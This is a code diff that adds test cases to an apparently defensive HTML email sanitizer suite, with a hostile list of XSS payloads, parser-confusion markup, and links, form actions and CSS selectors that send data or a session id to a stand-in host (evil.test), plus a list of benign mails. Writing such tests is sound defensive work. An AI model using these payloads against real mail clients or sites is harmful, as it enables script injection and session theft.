@@ -42,6 +42,9 @@ const std::vector<std::string> kHostile = {
     "<details open cid:logo1@example.com =\" ontoggle=alert(3) \">",
     "<img src=1 xcid:logo1@example.com =\" onerror=alert(4) \">",
     "<img src=\"cid:logo1@example.com\" title=\"cid:logo1@example.com\" cid:logo1@example.com=\" onerror=alert(5) \">",
+    "<img src=1 CID:logo1@example.com =\" onerror=alert(5) \">",
+    "<img src=1 title='cid:logo1@example.com' =\" onerror=alert(5) \">",
+    "<img alt=x src=cid:logo1@example.com title=\" onerror=alert(5) \">",
     // markup inside noscript, which a reader with scripting off parses
     "<noscript><textarea><img title=\"</textarea><img src=x onerror=alert(6)>\"></textarea></noscript>",
     "<noscript><style><img title=\"</style><img src=x onerror=alert(7)>\"></style></noscript>",
@@ -51,6 +54,13 @@ const std::vector<std::string> kHostile = {
     "<noscript><style>@import url(http://evil.test/blocked/ns.css);</style></noscript>",
     "<noembed><img title=\"</noembed><img src=x onerror=alert(11)>\"></noembed>",
     "<noframes><img title=\"</noframes><img src=x onerror=alert(12)>\"></noframes>",
+    // ... and read as raw text by a reader with scripting on
+    "<noscript><title></noscript><img src=x onerror=alert(13)></title></noscript>",
+    "<noscript><style></noscript><img src=x onerror=alert(13)></style></noscript>",
+    "<noscript><textarea></noscript><img src=x onerror=alert(13)></textarea></noscript>",
+    "<noscript><!--</noscript><img src=x onerror=alert(13)>--></noscript>",
+    "<noembed><title></noembed><img src=x onerror=alert(13)></title></noembed>",
+    "<noscript><noscript></noscript><img src=x onerror=alert(13)></noscript></noscript>",
     // links that reach back or navigate the front end's window
     "<a href=\"http://evil.test/open\">open</a>",
     "<a\thref=\"http://evil.test/tab\">tab</a>",
@@ -60,12 +70,20 @@ const std::vector<std::string> kHostile = {
     "<area shape=rect coords=0,0,50,50 href=\"http://evil.test/area\"></map>",
     "<a href=\"http://evil.test/top\" target=_top>top</a>",
     "<a href=\"http://evil.test/self\" target=\"_self\">self</a>",
+    "<a\fhref=\"http://evil.test/formfeed\">formfeed</a>",
+    "<area/href=\"http://evil.test/area2\" shape=default>",
+    "<a rel=opener href=\"http://evil.test/relopener\">opener</a>",
+    "<a href=\"http://evil.test/two\" target=_top TARGET=_parent>two</a>",
+    "<a href=\"http://evil.test/pinged\" ping=\"http://evil.test/blocked/ping\">ping</a>",
+    "<a referrerpolicy=unsafe-url href=\"http://evil.test/referrer\">referrer</a>",
+    "<img referrerpolicy=unsafe-url src=\"http://evil.test/referrer.png\">",
     // the front end's form sent away
     "<button formaction=\"http://evil.test/steal\" formmethod=get>go</button>",
     "<input type=submit formaction=\"http://evil.test/steal2\" formmethod=get value=go>",
     "<input type=image src=\"cid:logo1@example.com\" width=20 height=20 formaction=\"http://evil.test/steal3\">",
     "<button formtarget=_blank formaction=\"http://evil.test/steal4\" formmethod=get>go</button>",
     "</div></form><button form=mainform formaction=\"http://evil.test/steal5\" formmethod=get>go</button>",
+    "<button FORMACTION\n=\"http://evil.test/steal6\" FormMethod=get>go</button>",
     // the session id read by style sheets (its first characters "Q7")
     "<style>img[src*=\"rssid=Q7\"]{background:url(http://evil.test/blocked/img-Q7)}</style>"
     "<img src=\"cid:logo1@example.com\" width=20 height=20>",
@@ -74,6 +92,11 @@ const std::vector<std::string> kHostile = {
     "<style>input[value^=\"Q7\"]~*{background:url(http://evil.test/blocked/input-Q7)}</style><p>x</p>",
     "<style>a[href*=\"rssid=Q\"]{background:url(http://evil.test/blocked/a-Q)}</style>",
     "<style>body:has(input[value^=Q]){background:url(http://evil.test/blocked/has-Q)}</style>",
+    "<style>img[src/**/*=rssid=Q]{background:url(http://evil.test/blocked/comment-Q)}</style>"
+    "<img src=\"cid:logo1@example.com\" width=20 height=20>",
+    "<style>img[ src *= 'RSSID=Q' i ]{background:url(http://evil.test/blocked/flag-Q)}</style>"
+    "<img src=\"cid:logo1@example.com\" width=20 height=20>",
+    "<style>:is(a)[href$=\"Q7kZ2mP9sLx4\"]{background:url(http://evil.test/blocked/end-Q)}</style>",
     // what a mail leaves open swallows the page after it
     "<p>hi<textarea>",
     "<p>hi<title>",
@@ -83,6 +106,15 @@ const std::vector<std::string> kHostile = {
     "<p>hi<plaintext>",
     "<p>hi<noembed>",
     "<a href=\"http://evil.test/footer\">everything after this",
+    "<p>hi<textarea/>",
+    "<p>hi<TITLE/>",
+    "<select><option>everything after this",
+    "<template>everything after this",
+    "<button>everything after this",
+    "<label>everything after this",
+    "<details><summary>closed</summary>everything after this",
+    "<b hidden>everything after this",
+    "<font style=\"display:none\">everything after this",
 };
 
 // Benign mails: their text, link targets and image alt texts must come
@@ -99,6 +131,10 @@ const std::vector<std::string> kBenign = {
     "\xE3\x81\x93\xE3\x82\x93\xE3\x81\xAB\xE3\x81\xA1\xE3\x81\xAF</p></body></html>",
     "<div style=\"background-image:url('https://example.com/bg.png')\">Subscribe <a target=\"_blank\" "
     "href=\"https://example.com/\">here</a></div>",
+    "<p title=\"javascript: the good parts\">Book: <a href=\"https://example.com/?q=java+script:+intro\">"
+    "java script: intro</a> <a href=\"#part2\">part 2</a> <a name=\"part2\">here</a></p>",
+    "<p>Time: 10:00 <img src=\"https://example.com/x.png\" alt=\"Time: 10:00\"> "
+    "<a href=\"mailto:someone@example.com?subject=Re:%20data:\">reply</a></p>",
 };
 
 std::string HtmlMessage(const std::string& html) {
